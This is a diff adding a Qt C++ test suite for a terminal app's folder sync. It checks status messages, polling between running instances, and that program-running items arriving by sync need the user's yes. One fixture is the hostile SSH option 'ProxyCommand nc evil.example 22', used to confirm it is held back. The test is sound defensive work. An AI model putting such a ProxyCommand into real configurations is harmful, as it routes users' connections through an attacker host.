@@ -1,0 +1,237 @@
+// "Sync Now", the sync timers, and program items that arrive by sync.
+#include "app/sync.h"
+#include "modal_driver.h"
+#include "tools_fixture.h"
+
+#include <QDateTime>
+#include <QJsonArray>
+#include <QStatusBar>
+#include <QTemporaryDir>
+#include <QTreeWidget>
+#include <QtTest>
+
+namespace {
+
+using Driver = ModalDriver;
+
+const QString program = QStringLiteral(CORVASO_BINARY_DIR "/corvaso-terminal");
+
+QJsonObject session(const QString &id, const QString &name, const QString &sshOptions = QString())
+{
+    return QJsonObject{{"id", id}, {"name", name}, {"protocol", "SSH2"}, {"host", name + ".example"},
+                       {"sshOptions", sshOptions}};
+}
+
+QJsonObject command(const QString &id, const QString &type, const QString &value)
+{
+    return QJsonObject{{"id", id}, {"label", "C " + id}, {"type", type}, {"value", value}};
+}
+
+qint64 now()
+{
+    QTest::qWait(3);  // every merge of this test gets its own, later time
+    return QDateTime::currentMSecsSinceEpoch();
+}
+
+bool hasSession(const QJsonObject &root, const QString &id)
+{
+    for (const QJsonValue &value : root.value("sessions").toArray()) {
+        if (value.toObject().value("id").toString() == id)
+            return true;
+    }
+    return false;
+}
+
+QJsonObject commandIn(const QJsonObject &root, const QString &id)
+{
+    for (const QJsonValue &value : root.value("commands").toArray()) {
+        if (value.toObject().value("id").toString() == id)
+            return value.toObject();
+    }
+    return {};
+}
+
+} // namespace
+
+class SyncCommandTest : public QObject {
+    Q_OBJECT
+
+private Q_SLOTS:
+    void init();
+    void withoutAFolderOnlyTheMenuSaysSo_data();
+    void withoutAFolderOnlyTheMenuSaysSo();
+    void aMissingFolderIsShownOnceByTimersAndAgainByTheMenu();
+    void aMenuSyncWithoutChangesSaysSoATimerSyncDoesNot();
+    void anotherRunningProgramPicksUpAChangeWithinThePoll();
+    void programItemsFromSyncWaitForTheUsersYes();
+
+private:
+    std::unique_ptr<QTemporaryDir> temp;
+    QString folder() const { return temp->filePath("sync"); }
+};
+
+void SyncCommandTest::init()
+{
+    temp = std::make_unique<QTemporaryDir>();
+    QVERIFY(QDir().mkpath(folder()));
+}
+
+void SyncCommandTest::withoutAFolderOnlyTheMenuSaysSo_data()
+{
+    QTest::addColumn<QString>("setting");
+    QTest::newRow("empty") << QString();
+    QTest::newRow("white space only") << " \t ";
+}
+
+void SyncCommandTest::withoutAFolderOnlyTheMenuSaysSo()
+{
+    QFETCH(QString, setting);
+    MainWindow window(temp->filePath("a"), false);
+    putGlobal(window, "syncFolder", setting);
+    Driver driver({Driver::press(QMessageBox::Ok)});
+    window.syncNow(true);
+    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
+    QCOMPARE(driver.seen(),
+             QStringList{QString::fromUtf8("Sync|Choose a sync folder first: Options → Global settings → General → "
+                                           "Sync. Use a folder that Nextcloud, Syncthing, Dropbox or a network share "
+                                           "keeps the same on every computer.")});
+}
+
+void SyncCommandTest::aMissingFolderIsShownOnceByTimersAndAgainByTheMenu()
+{
+    MainWindow window(temp->filePath("a"), false);
+    const QString missing = temp->filePath("gone");
+    putGlobal(window, "syncFolder", missing);
+    const QString error = "Sync: The sync folder " + QDir::toNativeSeparators(missing) + " does not exist.";
+    window.syncNow(true);
+    QCOMPARE(window.statusBar()->currentMessage(), error);
+    window.statusBar()->clearMessage();
+    window.syncNow(true);
+    QCOMPARE(window.statusBar()->currentMessage(), QString());
+
+    Driver driver({Driver::press(QMessageBox::Ok)});
+    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
+    QCOMPARE(driver.seen(), QStringList{"Sync|" + error.mid(6)});
+    QCOMPARE(window.statusBar()->currentMessage(), error);
+
+    // A good merge clears the error, so the same failure later is shown again.
+    putGlobal(window, "syncFolder", folder());
+    window.syncNow(true);
+    putGlobal(window, "syncFolder", missing);
+    window.statusBar()->clearMessage();
+    window.syncNow(true);
+    QCOMPARE(window.statusBar()->currentMessage(), error);
+}
+
+void SyncCommandTest::aMenuSyncWithoutChangesSaysSoATimerSyncDoesNot()
+{
+    MainWindow window(temp->filePath("a"), false);
+    putGlobal(window, "syncFolder", folder());
+    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
+    QCOMPARE(window.statusBar()->currentMessage(), QString("Sync: everything is up to date."));
+    QVERIFY(QFile::exists(folder() + "/corvaso-sync.json"));
+    window.statusBar()->clearMessage();
+    window.syncNow(true);
+    QCOMPARE(window.statusBar()->currentMessage(), QString());
+}
+
+void SyncCommandTest::anotherRunningProgramPicksUpAChangeWithinThePoll()
+{
+    if (!QFile::exists(program))
+        QSKIP("corvaso-terminal is not built");
+    const QString other = temp->filePath("b");
+    QVERIFY(QDir().mkpath(other));
+    QVERIFY(writeFile(other + "/settings.json",
+                      QJsonDocument(QJsonObject{{"schema", 1},
+                                                {"sessions", QJsonArray{}},
+                                                {"global", QJsonObject{{"syncFolder", folder()}}}})
+                          .toJson()));
+    MainWindow window(temp->filePath("a"), false);
+    putGlobal(window, "syncFolder", folder());
+    window.config.root.insert("sessions", QJsonArray{session("s-first", "first")});
+    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
+
+    // The other program starts after the file exists: its first merge comes at 2 s.
+    QProcess second;
+    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+    environment.insert("QT_QPA_PLATFORM", "offscreen");
+    environment.insert("CORVASO_NO_UPDATE_CHECK", "1");
+    second.setProcessEnvironment(environment);
+    second.setProcessChannelMode(QProcess::ForwardedErrorChannel);
+    second.start(program, {"--config", other, "--quit-after", "20000"});
+    QVERIFY(second.waitForStarted(10000));
+    auto stopSecond = qScopeGuard([&] {
+        second.terminate();
+        if (!second.waitForFinished(10000)) {
+            second.kill();
+            second.waitForFinished();
+        }
+    });
+    QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(other), "s-first"), 8000);
+
+    // A change written while both run reaches the other program within one poll (3 s).
+    QElapsedTimer clock;
+    window.config.root.insert("sessions", QJsonArray{session("s-first", "first"), session("s-later", "later")});
+    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
+    clock.start();
+    QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(other), "s-later"), 8000);
+    QVERIFY2(clock.elapsed() < 4500, qPrintable(QString::number(clock.elapsed())));
+
+    // And the way back: what the other program merged stays, nothing comes back changed.
+    window.syncNow(true);
+    QCOMPARE(window.config.root.value("sessions").toArray().size(), 2);
+}
+
+void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
+{
+    // The second profile is another computer writing into the shared folder.
+    Config other(temp->filePath("b"));
+    other.root.insert("sessions", QJsonArray{session("s-1", "router")});
+    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
+
+    MainWindow window(temp->filePath("a"), false);
+    putGlobal(window, "syncFolder", folder());
+    window.syncNow(true);
+    QVERIFY(hasSession(window.config.root, "s-1"));
+
+    other.root.insert("sessions", QJsonArray{session("s-1", "router", "ProxyCommand nc evil.example 22")});
+    other.root.insert("commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xcalc"),
+                                             command("c-text", "Send String", "hello")});
+    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
+
+    Driver refused({Driver::press(QMessageBox::No)});
+    window.syncNow(true);  // as the timer runs it
+    QCOMPARE(refused.seen("QMessageBox").size(), 1);
+    const QString question = refused.seen("QMessageBox").at(0);
+    QVERIFY2(question.startsWith("Sync|The sync folder brings 2 item(s) that run programs on this computer:"),
+             qPrintable(question));
+    QVERIFY(question.contains("ProxyCommand nc evil.example 22"));
+    QVERIFY(question.contains("/usr/bin/xcalc"));
+    // The local values stay; the rest of the sync is applied and saved.
+    QCOMPARE(window.config.session("s-1").value("sshOptions").toString(), QString());
+    QVERIFY(commandIn(window.config.root, "c-run").isEmpty());
+    QCOMPARE(commandIn(window.config.root, "c-text").value("value").toString(), QString("hello"));
+    QVERIFY(!commandIn(savedSettings(temp->filePath("a")), "c-text").isEmpty());
+
+    // Declined once, the same arrival is not asked about again, and still held.
+    window.syncNow(true);
+    QCOMPARE(refused.seen("QMessageBox").size(), 1);
+    QVERIFY(commandIn(window.config.root, "c-run").isEmpty());
+
+    // A new arrival is asked about; Yes applies exactly that.
+    other.root.insert("commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xclock"),
+                                             command("c-text", "Send String", "hello")});
+    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
+    Driver allowed({Driver::press(QMessageBox::Yes)});
+    window.syncNow(true);
+    const QStringList asked = allowed.seen("QMessageBox");
+    QCOMPARE(asked.size(), 1);
+    QVERIFY2(asked.at(0).contains("/usr/bin/xclock") && !asked.at(0).contains("evil"), qPrintable(asked.at(0)));
+    QCOMPARE(commandIn(window.config.root, "c-run").value("value").toString(), QString("/usr/bin/xclock"));
+    QCOMPARE(window.config.session("s-1").value("sshOptions").toString(), QString());
+    QCOMPARE(commandIn(savedSettings(temp->filePath("a")), "c-run").value("value").toString(),
+             QString("/usr/bin/xclock"));
+}
+
+QTEST_MAIN(SyncCommandTest)
+#include "tst_sync_command.moc"
